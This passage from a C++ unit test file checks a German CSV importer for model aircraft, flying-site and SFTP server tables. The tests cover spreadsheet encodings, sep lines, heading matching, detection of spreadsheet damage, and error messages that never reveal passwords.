        {"Bezeichnung;;Ort\r\nP;x;Pirna\r\n",
         u"Zeile 2: Die Spalte B hat keine Überschrift, aber einen Wert."},
        {ftp + "SCP;h;u;p;22;/;;P;O\r\n",
         u"Zeile 2, Spalte „Modus“: Der Eintrag ist kein Modus; lesbar sind SFTP und FTPS."},
        {ftp + "SFTP;h;;p;22;/;;P;O\r\n",
         u"Zeile 2, Spalte „Benutzer“: Es müssen mindestens alle FTP Felder ausgefüllt werden!"},
        {ftp + "SFTP;h;u;p;;/;;P;O\r\n",
         u"Zeile 2, Spalte „Port“: Es müssen mindestens alle FTP Felder ausgefüllt werden!"},
        {ftp + "SFTP;h;u;p;22;/;;P;\"O;rt\"\r\n",
         u"Zeile 2, Spalte „Ort“: Das Zeichen \";\" ist im Feld \"Ort\" nicht erlaubt!"},
    };
    for (const ZeilenFall& fall : faelle) {
        SCOPED_TRACE(fall.Bytes);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        // Each table stays readable, counts its one data row, keeps no row and blames row 2.
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Datenzeilen, 1);
        EXPECT_TRUE(tabelle.Zeilen.empty());
        ASSERT_EQ(tabelle.Probleme.size(), 1u);
        EXPECT_EQ(tabelle.Probleme[0].Zeile, 2);
        EXPECT_EQ(tabelle.Probleme[0].Text, fall.Text) << Shown(tabelle.Probleme[0].Text);
    }
}

TEST(TabelleZeileTest, TheLongestTextsPass) {
    // Kanal at exactly 20 and Pilotenname at 50 pass; the Pilotenname cell holds 51 characters
    // with its trailing blank, yet passes where 51 P's are refused, so the blank does not count
    // toward the limit.
    const TTabelle tabelle = Gelesen(std::string(ModellKopf) + "G;Segler;Ohne;;;" +
                                     std::string(20, 'K') + ";" + std::string(50, 'P') + " ;;\r\n");
    ASSERT_EQ(tabelle.Zeilen.size(), 1u);
    EXPECT_TRUE(tabelle.Probleme.empty());
}

// Seven server rows that each fail, some twice, with passwords where a message could echo them: in
// a refused field, beside other bad values, and shifted into Modus and Gastzugang; no problem text
// may contain any of them.
TEST(TabelleZeileTest, NoMessageEverQuotesAPassword) {
    const char* const passwoerter[] = {"Geh;eim!", "Sup3rGeheim", "Kennwort123",
                                       "Nacht\x01"
                                       "Flug",
                                       "Zeile\r\nBruch"};
    const std::string datei = std::string(FtpKopf) +
                              "SFTP;h;u;\"Geh;eim!\";22;/;;P;O\r\n"         // ";" refused
                              "SCP;h;u;Sup3rGeheim;22;/;vielleicht;P;O\r\n" // two bad values
                              "SFTP;h;;Kennwort123;22;/;;P;O\r\n"           // user missing
                              "SFTP;\"h;1\";u;Sup3rGeheim;22;/;;P;O\r\n"    // ";" in server
                              "SFTP;h;u;\"Nacht\x01"
                              "Flug\";22;/;;P;O\r\n"                              // control
                              "SFTP;h;u;\"Zeile\r\nBruch\";22;/;;P;O;zu viel\r\n" // line break
                              "Kennwort123;h;u;;22;/;Sup3rGeheim;P;O\r\n"; // shifted: Modus, Gast
    const TTabelle tabelle = Gelesen(datei);
    EXPECT_TRUE(tabelle.Lesbar);
    EXPECT_TRUE(tabelle.Zeilen.empty());
    // Ten problems in all; the row 4 message at index 3 shows that row 3 gives two, at indices 1
    // and 2.
    ASSERT_EQ(tabelle.Probleme.size(), 10u);
    for (const TTabellenProblem& problem : tabelle.Probleme) {
        SCOPED_TRACE(Shown(problem.Text));
        for (const char* passwort : passwoerter) {
            const std::string p = passwort;
            // Widening each char works because every password here is ASCII; the control and CRLF
            // bytes widen to the same code units.
            EXPECT_EQ(problem.Text.find(std::u16string(p.begin(), p.end())), std::u16string::npos);
        }
    }
    // The problem for the ';' in the password names the Passwort column but not the value.
    EXPECT_EQ(tabelle.Probleme[0].Spalte, u"Passwort");
    EXPECT_EQ(tabelle.Probleme[0].Text,
              u"Zeile 2, Spalte „Passwort“: Das Zeichen \";\" ist im Feld \"Passwort\" nicht "
              u"erlaubt!");
    EXPECT_EQ(tabelle.Probleme[3].Text,
              u"Zeile 4, Spalte „Benutzer“: Es müssen mindestens alle FTP Felder ausgefüllt "
              u"werden!");
}

// ---- Realistic files ----

TEST(TabelleExcelTest, ReadsAModelListAsGermanExcelSavesItsCsv) {
    // "CSV (Trennzeichen-getrennt)": Windows-1252, ";", CRLF, every row as wide as the used range.
    const std::string datei =
        "Bezeichnung;Modell Typen;Motor Typen;Gewichtsklasse;Frequenz;Kanal;Pilotenname;"
        "Schulungsnachweis;Einzelflugerfassung;Zusatz;;\r\n"
        "ASW 28;Segler;Ohne;bis 12kg;2.4GHz;;J\xFCrgen M\xFCller;WAHR;FALSCH;Hangar 1;;\r\n"
        "Heli \"Blade\";\"Hubschrauber, Multikopter\";Elektrisch;bis 2kg;5.8GHz;;\"B\xE4r, "
        "J\xF6rg\";FALSCH;WAHR;\"Akku \"\"6S\"\"\";;\r\n"
        "Rakete;Rakete;Raketenantrieb;bis 250g;Sonstige;;;WAHR;;;;\r\n"
        ";;;;;;;;;;;\r\n"
        "Spitfire;Motorflugzeug;Verbrenner;bis 25kg;35MHz;\"61;62\";Stra\xDF"
        "er;1;0;;;\r\n"
        ";;;;;;;;;;;\r\n";
    // Rows of only semicolons are blank, so Datenzeilen is 4, Rakete is row 4 and Spitfire is row
    // 6, refused for the ';' in its quoted Kanal.
    const TTabelle tabelle = Gelesen(datei);
    EXPECT_TRUE(tabelle.Lesbar);
    EXPECT_EQ(tabelle.Kodierung, TTabellenKodierung::Windows1252);
    EXPECT_EQ(tabelle.Trennzeichen, u';');
    EXPECT_EQ(tabelle.Art, TPayloadArt::paModell);
    EXPECT_EQ(tabelle.Datenzeilen, 4);
    ASSERT_EQ(tabelle.Zeilen.size(), 3u);
    // A ticked Einzelflugerfassung turns the prefix 'Modell#' into 'Timer#', as Heli shows;
    // Windows-1252 umlauts, a quoted comma in Pilotenname and doubled quotes in Zusatz arrive
    // decoded.
    EXPECT_EQ(tabelle.Zeilen[0].Payload, u"Modell#M1;E0;G2;F0;K;SJürgen Müller;BASW 28;N1;");
    EXPECT_EQ(tabelle.Zeilen[0].Zusatz, u"Hangar 1");
    EXPECT_EQ(tabelle.Zeilen[1].Payload, u"Timer#M2,3;E1;G1;F6;K;SBär, Jörg;BHeli \"Blade\";N0;");
    EXPECT_EQ(tabelle.Zeilen[1].Zusatz, u"Akku \"6S\"");
    EXPECT_EQ(tabelle.Zeilen[2].Payload, u"Modell#M7;E4;G0;F7;K;S;BRakete;N1;");
    EXPECT_EQ(tabelle.Zeilen[2].Zeile, 4);
    EXPECT_EQ(Texte(tabelle),
              std::vector<std::u16string>{u"Zeile 6, Spalte „Kanal“: Das Zeichen \";\" ist im Feld "
                                          u"\"Kanal\" nicht erlaubt!"});
}

TEST(TabelleExcelTest, ReadsSitesAsExcelSavesCsvUtf8WithTheHandWrittenSepLine) {
    const std::string datei = "\xEF\xBB\xBF"
                              "sep=;\r\n"
                              "Bezeichnung;Straße;PLZ;Ort;Latitude;Longitude\r\n"
                              "Modellflugplatz Großenhain;Flugplatzstraße 1;01558;Großenhain;"
                              "51,308;13,555\r\n"
                              "Hangflug Kälberstein;;98634;Kaltenwestheim;50.6;10.1\r\n";
    // Read with '.' as decimal mark, so both '51,308' and '50.6' come out with '.' and six
    // decimals; the leading zero of 01558 stays, and the sep line after the UTF-8 mark is skipped,
    // making the second site row 3.
    const TTabelle tabelle = LeseTabelle(datei, Heute, u'.');
    EXPECT_EQ(tabelle.Kodierung, TTabellenKodierung::Utf8Bom);
    ASSERT_EQ(tabelle.Zeilen.size(), 2u);
    EXPECT_TRUE(tabelle.Probleme.empty());
    EXPECT_EQ(tabelle.Zeilen[0].Payload, u"Gelaende#Modellflugplatz Großenhain;Flugplatzstraße "
                                         u"1;01558;Großenhain;51.308000;13.555000");
    EXPECT_EQ(tabelle.Zeilen[1].Payload,
              u"Gelaende#Hangflug Kälberstein;;98634;Kaltenwestheim;50.600000;10.100000");
    EXPECT_EQ(tabelle.Zeilen[1].Zeile, 3);
}

// ---- Blank tables ----

TEST(TabelleLeerTest, EachBlankTableReadsBackAsOneRowOfItsKind) {
    for (const TPayloadArt art :
         {TPayloadArt::paFtp, TPayloadArt::paGelaende, TPayloadArt::paModell}) {
        SCOPED_TRACE(static_cast<int>(art));
        // The blank template starts with a UTF-8 mark, has no sep line and ends in CRLF; the find
        // check only proves that the first line break is CRLF.
        const std::string datei = LeereTabelle(art);
        EXPECT_TRUE(datei.starts_with("\xEF\xBB\xBF"));
        EXPECT_EQ(datei.find("sep="), std::string::npos);
        EXPECT_TRUE(datei.ends_with("\r\n"));
        EXPECT_EQ(datei.find('\n'), datei.find("\r\n") + 1);
        // Read back, each template gives one row of its own kind with a non-empty Zusatz and no
        // problem.
        const TTabelle tabelle = Gelesen(datei);
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Art, art);
        EXPECT_EQ(tabelle.Kodierung, TTabellenKodierung::Utf8Bom);
        EXPECT_EQ(tabelle.Trennzeichen, u';');
        EXPECT_EQ(tabelle.Datenzeilen, 1);
        ASSERT_EQ(tabelle.Zeilen.size(), 1u);
        EXPECT_TRUE(tabelle.Probleme.empty());
        EXPECT_FALSE(tabelle.Zeilen[0].Zusatz.empty());
    }
    // The model template's header is ModellKopf with Zusatz appended.
    EXPECT_TRUE(
        LeereTabelle(TPayloadArt::paModell)
            .starts_with("\xEF\xBB\xBF"
                         "Bezeichnung;Modell Typen;Motor Typen;Gewichtsklasse;Frequenz;"
                         "Kanal;Pilotenname;Schulungsnachweis;Einzelflugerfassung;Zusatz\r\n"));
}

TEST(TabelleTextTest, NamesEncodingsAndDelimiters) {
    EXPECT_EQ(KodierungText(TTabellenKodierung::Utf8), u"UTF-8");
    EXPECT_EQ(KodierungText(TTabellenKodierung::Utf8Bom), u"UTF-8 mit BOM");
    // Little-endian UTF-16 is named plainly; big endian adds '(Big Endian)', as checked further
    // down.
    EXPECT_EQ(KodierungText(TTabellenKodierung::Utf16Le), u"UTF-16");
    EXPECT_EQ(KodierungText(TTabellenKodierung::Windows1252), u"Windows-1252");
    EXPECT_EQ(TrennzeichenText(u';'), u"Semikolon");
    EXPECT_EQ(TrennzeichenText(u','), u"Komma");
    EXPECT_EQ(TrennzeichenText(u'\t'), u"Tabulator");
}

TEST(TabelleTextTest, NamesTheRowAsExcelAndLibreOfficeShowIt) {
    TTabelle tabelle;
    // Without a sep line a row is named by its number alone; with one, the number plus one is
    // added for LibreOffice, so row 7 becomes 'Zeile 7 (in LibreOffice 8)'.
    EXPECT_EQ(ZeilenBezeichnung(tabelle, 7), u"Zeile 7");
    tabelle.SepZeile = true;
    EXPECT_EQ(ZeilenBezeichnung(tabelle, 7), u"Zeile 7 (in LibreOffice 8)");
}

// ---- CSV as spreadsheets write it back ----

std::string Utf16Text(std::u16string_view text, bool bigEndian, bool mark) {
    // Encodes text as UTF-16 in either byte order, with U+FEFF in front when mark is set; 'B'
    // becomes 00 42 big endian and 42 00 little endian.
    std::string bytes;
    for (const char16_t unit : (mark ? u"\uFEFF" + std::u16string(text) : std::u16string(text))) {
        const char hoch = static_cast<char>(unit >> 8);
        const char tief = static_cast<char>(unit & 0xFF);
        bytes += bigEndian ? hoch : tief;
        bytes += bigEndian ? tief : hoch;
    }
    return bytes;
}

TEST(TabelleKodierungTest, ReadsUtf16InEitherByteOrderWithOrWithoutItsMark) {
    const std::u16string text = u"Bezeichnung;Ort\r\nPlatz Süd;Görlitz\r\n";
    // Both byte orders are recognised even without a mark, and Kodierung reports the order found.
    const KodierungFall faelle[] = {
        {"big endian with mark", Utf16Text(text, true, true), TTabellenKodierung::Utf16Be, u';'},
        {"little endian without mark", Utf16Text(text, false, false), TTabellenKodierung::Utf16Le,
         u';'},
        {"big endian without mark", Utf16Text(text, true, false), TTabellenKodierung::Utf16Be,
         u';'},
    };
    for (const KodierungFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Kodierung, fall.Kodierung);
        ASSERT_EQ(tabelle.Zeilen.size(), 1u);
        EXPECT_EQ(tabelle.Zeilen[0].Gelaende.OrtOrt, u"Görlitz");
        EXPECT_TRUE(tabelle.Probleme.empty());
    }
    EXPECT_EQ(KodierungText(TTabellenKodierung::Utf16Be), u"UTF-16 (Big Endian)");
    // A lone trailing byte: no valid UTF-16, said as such, not taken for binary data.
    const TTabelle ungerade = Gelesen(Utf16Text(text, false, false) + "x");
    // Plain UTF-16 with one byte too many gets its own UTF-16 message, not the binary-data
    // refusal.
    EXPECT_FALSE(ungerade.Lesbar);
    EXPECT_EQ(Texte(ungerade), std::vector<std::u16string>{
                                   u"Die Datei sieht nach UTF-16 ohne Kennzeichnung aus, ist aber "
                                   u"kein gültiges UTF-16. Bitte als „CSV UTF-8“ speichern."});
}

struct SepFall {
    const char* Name;
    std::string Bytes;
    bool SepZeile;
    char16_t Trennzeichen;
};

// A sep line is recognised bare, quoted, padded with empty cells, after a UTF-8 mark and in UTF-16
// with a tab; a quoted sep cell followed by a non-empty cell is an ordinary row.
TEST(TabelleSepTest, KnowsTheSepLineAsExcelAndLibreOfficeWriteIt) {
    const std::string tabelle = "Bezeichnung;Ort\r\n;Pirna\r\n";
    const std::string komma = "Bezeichnung,Ort\r\n,Pirna\r\n";
    const SepFall faelle[] = {
        {"none", tabelle, false, u';'},
        {"Excel", "sep=;\r\n" + tabelle, true, u';'},
        {"LibreOffice, quoted", "\"sep=;\"\r\n" + tabelle, true, u';'},
        {"LibreOffice, quoted and padded", "\"sep=;\";;;\r\n" + tabelle, true, u';'},
        {"padded", "sep=;;;;\n" + tabelle, true, u';'},
        {"after a UTF-8 mark, quoted", "\xEF\xBB\xBF\"sep=,\",,\r\n" + komma, true, u','},
        {"UTF-16, tab", Utf16Datei(u"\"sep=\t\"\t\t\r\nBezeichnung\tOrt\r\n\tPirna\r\n"), true,
         u'\t'},
        {"a cell that only looks like one", "\"sep=;\";Ort\r\n" + tabelle, false, u';'},
    };
    for (const SepFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle gelesen = Gelesen(fall.Bytes);
        EXPECT_EQ(gelesen.SepZeile, fall.SepZeile);
        // For the two cases without a sep line only the count of problems is checked.
        if (!fall.SepZeile) {
            EXPECT_EQ(Texte(gelesen).size(), 1u);
            continue;
        }
        EXPECT_EQ(gelesen.Trennzeichen, fall.Trennzeichen);
        // Each recognised sep line adds the LibreOffice number one higher, while Zeile stays 2
        // because the header counts as row 1.
        EXPECT_EQ(Texte(gelesen),
                  std::vector<std::u16string>{u"Zeile 2 (in LibreOffice 3), Spalte „Bezeichnung“: "
                                              u"Keine Geländebezeichnung gewählt!"});
        EXPECT_EQ(gelesen.Probleme[0].Zeile, 2);
    }
    // Without a sep line the row reads as before.
    EXPECT_EQ(Texte(Gelesen(tabelle)),
              std::vector<std::u16string>{
                  u"Zeile 2, Spalte „Bezeichnung“: Keine Geländebezeichnung gewählt!"});
}

// ---- Headings ----

TEST(TabelleKopfTest, MatchesTheWindowsLabelsParenthesesAndColonsIncluded) {
    // Headings as the window labels them: trailing colons and longer labels such as 'Pilot hat
    // Schulungsnachweis' and 'Einzelflugerfassung (Timer)' match, so NichtVerwendet stays empty.
    const TTabelle modell = Gelesen(
        "Bezeichnung:;Modell Typen:;Motor Typen:;Gewichtsklasse:;Frequenz:;Kanal:;Pilotenname:;"
        "Pilot hat Schulungsnachweis;Einzelflugerfassung (Timer)\r\n"
        "ASW;Segler;Ohne;bis 2kg;35MHz;7;Max;ja;ja\r\n");
    ASSERT_EQ(modell.Zeilen.size(), 1u);
    EXPECT_TRUE(modell.NichtVerwendet.empty());
    EXPECT_EQ(modell.Zeilen[0].Payload, u"Timer#M1;E0;G1;F1;K7;SMax;BASW;N1;");
    // The server labels carry an 'SFTP ' prefix and colons; 'ist FTP Gastzugang für Heute' maps to
    // the guest flag, set by 'ja'.
    const TTabelle server = Gelesen("SFTP Server:;SFTP Benutzer:;SFTP Passwort:;SFTP Port:;SFTP "
                                    "Verzeichnis:;ist FTP Gastzugang für Heute\r\n"
                                    "h;u;pw;2222;/log;ja\r\n");
    ASSERT_EQ(server.Zeilen.size(), 1u);
    EXPECT_TRUE(server.NichtVerwendet.empty());
    EXPECT_EQ(server.Zeilen[0].Ftp.FtpPort, u"2222");
    EXPECT_EQ(server.Zeilen[0].Ftp.FtpVerzeichnis, u"/log");
    EXPECT_TRUE(server.Zeilen[0].Ftp.FtpGastZugang);
}

TEST(TabelleKopfTest, MatchesHeadingsAndValuesWrittenDecomposedAsOnAMac) {
    // "Gela\u0308nde": the a and its diaeresis as two characters.
    const TTabelle tabelle = Gelesen("Gela\xCC\x88nde Bezeichnung;Stra\xC3\x9F"
                                     "e;La\xCC\x88ngengrad;Breitengrad\r\n"
                                     "Hu\xCC\x88gel;Weg 1;13,5;51\r\n");
    // Headings match after composing, but the value keeps its decomposed form in the payload;
    // coordinates follow field order, not column order, so Breitengrad 51 goes before Längengrad
    // 13,5.
    ASSERT_EQ(tabelle.Zeilen.size(), 1u);
    EXPECT_TRUE(tabelle.NichtVerwendet.empty());
    EXPECT_EQ(tabelle.Zeilen[0].Payload, u"Gelaende#Hu\u0308gel;Weg 1;;;51,000000;13,500000");
    // A heading with an umlaut that the key spells out, and a check box read after composing.
    const TTabelle modell =
        Gelesen("Modell Typen;Motor Typen;Einzelflugerfassung;Zusatz\r\nSegler;Ohne;WAHR;\r\n");
    ASSERT_EQ(modell.Zeilen.size(), 1u);

    // Komponiert joins a letter with the following mark where a precomposed character exists; a
    // second mark, a leading mark and a letter without a precomposed form stay as they are.
    const std::pair<std::u16string, std::u16string> faelle[] = {
        {u"a\u0308", u"ä"},
        {u"U\u0308ber", u"Über"},
        {u"A\u030Angstro\u0308m", u"Ångström"},
        {u"c\u030Cz\u0307g\u0306", u"čżğ"},
        {u"e\u0301\u0301", u"é\u0301"},   // one mark per letter
        {u"\u0308a", u"\u0308a"},         // a mark with nothing before it stays
        {u"x\u0308", u"x\u0308"},         // no precomposed x with diaeresis
        {u"Stra\u00DFe", u"Stra\u00DFe"}, // ß has no decomposition
    };
    for (const auto& [zerlegt, zusammen] : faelle)
        EXPECT_EQ(Komponiert(zerlegt), zusammen) << Shown(zerlegt);
}

struct ExtraFall {
    const char* Name;
    std::string Bytes;
    TPayloadArt Art;
    std::vector<std::u16string> NichtVerwendet;
};

// Unknown headings and those of the other kind go to NichtVerwendet in column order, duplicates
// included, and their cells are not checked, so '#NAME?', a scientific number, a line break, a
// control character and degrees pass unnoticed.
TEST(TabelleKopfTest, IgnoresExtraColumnsWholeAndNamesThem) {
    // A heading over 40 characters is listed as its first 40 plus '…', so 45 N's appear as 40 N's
    // and the ellipsis.
    const ExtraFall faelle[] = {
        {"an unknown column",
         "Bezeichnung;Telefon\r\nPlatz;#NAME?\r\n",
         TPayloadArt::paGelaende,
         {u"Telefon"}},
        {"a model column in a site table",
         "Bezeichnung;Kanal;Ort;Mitglied seit\r\nPlatz;1,00E+05;Pirna;\"zwei\nZeilen\"\r\n",
         TPayloadArt::paGelaende,
         {u"Kanal", u"Mitglied seit"}},
        {"a site column in a model table",
         "Pilotenname;Modell Typen;Motor Typen;Straße;Latitude\r\nMax;Segler;Ohne;\x01;52°31'N\r\n",
         TPayloadArt::paModell,
         {u"Straße", u"Latitude"}},
        {"an extra heading twice, and one too long to quote whole",
         "Notiz;Bezeichnung;Notiz;" + std::string(45, 'N') + "\r\nx;Platz;y;z\r\n",
         TPayloadArt::paGelaende,
         {u"Notiz", u"Notiz", std::u16string(40, u'N') + u"…"}},
    };
    for (const ExtraFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_TRUE(tabelle.Lesbar);
        EXPECT_EQ(tabelle.Art, fall.Art);
        EXPECT_EQ(tabelle.NichtVerwendet, fall.NichtVerwendet);
        EXPECT_EQ(tabelle.Zeilen.size(), 1u);
        EXPECT_TRUE(tabelle.Probleme.empty()) << Shown(tabelle.Probleme[0].Text);
    }
    // A cell under no heading at all is still a mistake of its row.
    EXPECT_EQ(Texte(Gelesen("Bezeichnung;;Telefon\r\nPlatz;x;0351\r\n")),
              std::vector<std::u16string>{
                  u"Zeile 2: Die Spalte B hat keine Überschrift, aber einen Wert."});
}

// ---- Damage a spreadsheet does ----

struct SchadenFall {
    const char* Name;
    std::string Bytes;   // one data row, in row 2
    bool Durch;          // the row still gives a code
    std::u16string Text; // its one problem or hint; empty: none
};

TEST(TabelleSchadenTest, NamesTheDamageOfACellAsARowProblemOrAHint) {
    // Three short headers; every case appends one data row, so every message names row 2.
    const std::string site = "Bezeichnung;Plz;Ort;Latitude;Longitude;Zusatz\r\n";
    const std::string ftp = "Server;Benutzer;Passwort;Port;Bezeichnung;Plz;Latitude\r\n";
    const std::string modell = "Modell Typen;Motor Typen;Kanal;Pilotenname\r\n";
    // Tail of coordinate messages that quote the value; out-of-range messages append the
    // thousands-separator tail instead.
    const std::u16string koordinate =
        u" ist keine lesbare Zahl; erlaubt sind Ziffern mit höchstens einem Dezimalzeichen („.“ "
        u"oder „,“) und einem Vorzeichen, ohne Tausenderpunkte, Grad, Minuten oder Exponent, "
        u"z. B. „51,0504“ oder „-0,5“.";
    const std::u16string tausender = u". Eine Tabellenkalkulation mit deutschem Zahlenformat liest "
                                     u"„52.123“ als 52123: Bitte die Spalte als Text formatieren "
                                     u"und den Eintrag erneut eingeben.";
    const std::u16string formel =
        u" statt eines Eintrags. Bitte die Zelle berichtigen; ein Eintrag, der mit „=“, „+“ oder "
        u"„-“ beginnt, gilt als Formel: die Spalte als Text formatieren und den Eintrag erneut "
        u"eingeben.";
    const std::u16string zahl = u" ist eine Zahl in wissenschaftlicher Schreibweise: die "
                                u"Tabellenkalkulation hat den Eintrag in eine Zahl verwandelt. "
                                u"Bitte die Spalte als Text formatieren und den Eintrag erneut "
                                u"eingeben.";
    // Tail of post code hints; the text before it gives the digit count, singular for one digit
    // ('1 Ziffer').
    const std::u16string plz = u"; eine deutsche Postleitzahl hat 5. Die Tabellenkalkulation hat "
                               u"wohl die führende Null entfernt: die Spalte als Text formatieren "
                               u"und die Postleitzahl mit der Null eingeben.";
    const std::u16string fragezeichen =
        u" ein „?“ vor einem Buchstaben: beim Speichern als „CSV (Trennzeichen-getrennt)“ ersetzt "
        u"die Tabellenkalkulation Zeichen, die Windows-1252 nicht kennt, durch „?“. Bitte prüfen; "
        u"die Tabelle als „CSV UTF-8“ gespeichert behält sie.";
    // In a server table the messages never show the cell: coordinate, password and post code are
    // named as 'Der Eintrag', 'einen Fehlerwert' or 'Die Postleitzahl'. A '?' hint needs a '?'
    // before a letter in a file with no UTF-8 elsewhere, so 'Wohin?' and the Görlitz row give
    // none.
    const SchadenFall faelle[] = {
        // Coordinates: the form and the range.
        {"latitude without its decimal point", site + "P;;;52123;;\r\n", false,
         u"Zeile 2, Spalte „Latitude“: „52123“ liegt nicht zwischen −90 und 90" + tausender},
        {"longitude without its decimal point", site + "P;;;;9165;\r\n", false,
         u"Zeile 2, Spalte „Longitude“: „9165“ liegt nicht zwischen −180 und 180" + tausender},
        {"thousands separator", site + "P;;;1.234,5;;\r\n", false,
         u"Zeile 2, Spalte „Latitude“: „1.234,5“" + koordinate},
        {"degrees and minutes", site + "P;;;52°31'N;;\r\n", false,
         u"Zeile 2, Spalte „Latitude“: „52°31'N“" + koordinate},
        {"exponent", site + "P;;;;1e1;\r\n", false,
         u"Zeile 2, Spalte „Longitude“: „1e1“" + koordinate},
        {"the edges and both marks", site + "P;;;-90;+180,0;\r\n", true, u""},
        {"a coordinate in a server table is never quoted", ftp + "h;u;pw;22;P;;52123\r\n", false,
         u"Zeile 2, Spalte „Latitude“: Der Eintrag liegt nicht zwischen −90 und 90" + tausender},
        // Error values, quoted except where a password may stand.
        {"error value", site + "P;;#NAME?;;;\r\n", false,
         u"Zeile 2, Spalte „Ort“: Die Zelle enthält den Fehlerwert „#NAME?“ der "
         u"Tabellenkalkulation" +
             formel},
        {"German Excel's error value in a drop-down", modell + "#NV;Ohne;;\r\n", false,
         u"Zeile 2, Spalte „Modell Typen“: Die Zelle enthält den Fehlerwert „#NV“ der "
         u"Tabellenkalkulation" +
             formel},
        {"a column too narrow", site + "###;;;;;\r\n", false,
         u"Zeile 2, Spalte „Bezeichnung“: Die Zelle enthält den Fehlerwert „###“ der "
         u"Tabellenkalkulation" +
             formel},
        {"LibreOffice's error code", site + "P;;;;;Err:502\r\n", false,
         u"Zeile 2, Spalte „Zusatz“: Die Zelle enthält den Fehlerwert „Err:502“ der "
         u"Tabellenkalkulation" +
             formel},
        {"password as an error value", ftp + "h;u;#NAME?;22;P;;\r\n", false,
         u"Zeile 2, Spalte „Passwort“: Die Zelle enthält einen Fehlerwert der "
         u"Tabellenkalkulation" +
             formel},
        // Entries a spreadsheet turned into numbers.
        {"scientific notation in a text", site + "P;;;;;1,00E+05\r\n", false,
         u"Zeile 2, Spalte „Zusatz“: „1,00E+05“" + zahl},
        {"scientific notation in a channel", modell + "Segler;Ohne;-2,5E-03;\r\n", false,
         u"Zeile 2, Spalte „Kanal“: „-2,5E-03“" + zahl},
        {"scientific notation in a password", ftp + "h;u;1E+017;22;P;;\r\n", false,
         u"Zeile 2, Spalte „Passwort“: Der Eintrag" + zahl},
        // Hints: the row passes.
        {"post code without its leading zero", site + "P;1067;;;;\r\n", true,
         u"Zeile 2, Spalte „Plz“: Hinweis: „1067“ hat nur 4 Ziffern" + plz},
        {"post code of one digit", site + "P;1;;;;\r\n", true,
         u"Zeile 2, Spalte „Plz“: Hinweis: „1“ hat nur 1 Ziffer" + plz},
        {"post code in a server table", ftp + "h;u;pw;22;P;815;\r\n", true,
         u"Zeile 2, Spalte „Plz“: Hinweis: Die Postleitzahl hat nur 3 Ziffern" + plz},
        {"password of digits only", ftp + "h;u;815;22;P;;\r\n", true,
         u"Zeile 2, Spalte „Passwort“: Hinweis: Das Passwort besteht nur aus Ziffern; eine "
         u"Tabellenkalkulation nimmt es als Zahl und entfernt führende Nullen. Bitte prüfen; "
         u"damit es erhalten bleibt, die Spalte als Text formatieren und das Passwort erneut "
         u"eingeben."},
        {"a character lost in Windows-1252", site + "Flugfeld ?elta;;;;;\r\n", true,
         u"Zeile 2, Spalte „Bezeichnung“: Hinweis: „Flugfeld ?elta“ enthält" + fragezeichen},
        {"a question mark ending a word", site + "Wohin?;;;;;Wer? Wo?\r\n", true, u""},
        {"a question mark in UTF-8 text", site + "Flugfeld ?elta;;Görlitz;;;\r\n", true, u""},
        // What a spreadsheet keeps as it was.
        {"port and channel", ftp + "h;u;pw;21;P;01067;\r\n", true, u""},
        {"a channel of one digit", modell + "Segler;Ohne;7;\r\n", true, u""},
    };
    for (const SchadenFall& fall : faelle) {
        SCOPED_TRACE(fall.Name);
        const TTabelle tabelle = Gelesen(fall.Bytes);
        EXPECT_TRUE(tabelle.Lesbar);
        // Durch decides whether the row is kept and whether its one problem is a hint; an empty
        // Text demands no problem at all.
        EXPECT_EQ(tabelle.Zeilen.size(), fall.Durch ? 1u : 0u);
        if (fall.Text.empty()) {
            EXPECT_TRUE(tabelle.Probleme.empty()) << Shown(tabelle.Probleme[0].Text);
            continue;
        }
        ASSERT_EQ(tabelle.Probleme.size(), 1u);
        EXPECT_EQ(tabelle.Probleme[0].Text, fall.Text) << Shown(tabelle.Probleme[0].Text);
        EXPECT_EQ(tabelle.Probleme[0].Hinweis, fall.Durch);
        EXPECT_EQ(tabelle.Probleme[0].Zeile, 2);
    }
}

TEST(TabelleSchadenTest, KnowsTheFormsOfErrorValuesAndNumbers) {
    // An error value is '#' alone or a run of '#', a German or English error name, or 'Err:' or
    // 'Fehler:' with digits, in any case and with blanks around; a '#' followed by a digit or by
    // words is not one.
    for (const std::u16string_view wert :
         {u"#NAME?", u"#WERT!", u"#BEZUG!", u"#DIV/0!", u"#NV", u"#N/A", u"#VALUE!", u"#REF!",
          u"#NULL!", u"#NUM!", u"#ZAHL!", u"#LEER!", u"#GETTING_DATA", u"#ÜBERLAUF!", u"#",
          u"########", u"Err:502", u"Fehler:504", u" #name? "})
        EXPECT_TRUE(IstFehlerwert(wert)) << Shown(std::u16string(wert));
    for (const std::u16string_view wert :
         {u"", u"#1", u"#Halle 2", u"C#", u"Err:", u"Err:50a", u"Fehler: 5", u"NAME?"})
        EXPECT_FALSE(IstFehlerwert(wert)) << Shown(std::u16string(wert));
    // A scientific number needs a capital E, a sign and at least two exponent digits after a
    // mantissa with either decimal mark; '1E5', '1E+5' and lower-case forms count as typed text.
    for (const std::u16string_view wert :
         {u"1,00E+05", u"1.5E+10", u"1E+05", u"-2,5E-03", u"1E+017", u"+3,E+07"})
        EXPECT_TRUE(IstWissenschaftlicheZahl(wert)) << Shown(std::u16string(wert));
    // The last four typed so into a text cell: kept as typed.
    for (const std::u16string_view wert :
         {u"", u"E5", u"1E", u"1e+", u"ASW 1E5", u"1,2,3E4", u"F1E2", u"100000", u"1E5x", u"1e5",
          u"1e+05", u"1E5", u"1E+5"})
        EXPECT_FALSE(IstWissenschaftlicheZahl(wert)) << Shown(std::u16string(wert));
    // With limit 90: empty and blank-padded values pass, as do ',5' and exactly 90; 90,0001 is
    // outside, and a number too large for any range is outside rather than no number, while '-', a
    // thousands dot, an inner blank, a double sign and an exponent are no numbers.
    const std::pair<std::u16string_view, TKoordinatenBefund> koordinaten[] = {
        {u"", TKoordinatenBefund::Gut},
        {u" 51,0504 ", TKoordinatenBefund::Gut},
        {u"-0.5", TKoordinatenBefund::Gut},
        {u",5", TKoordinatenBefund::Gut},
        {u"90", TKoordinatenBefund::Gut},
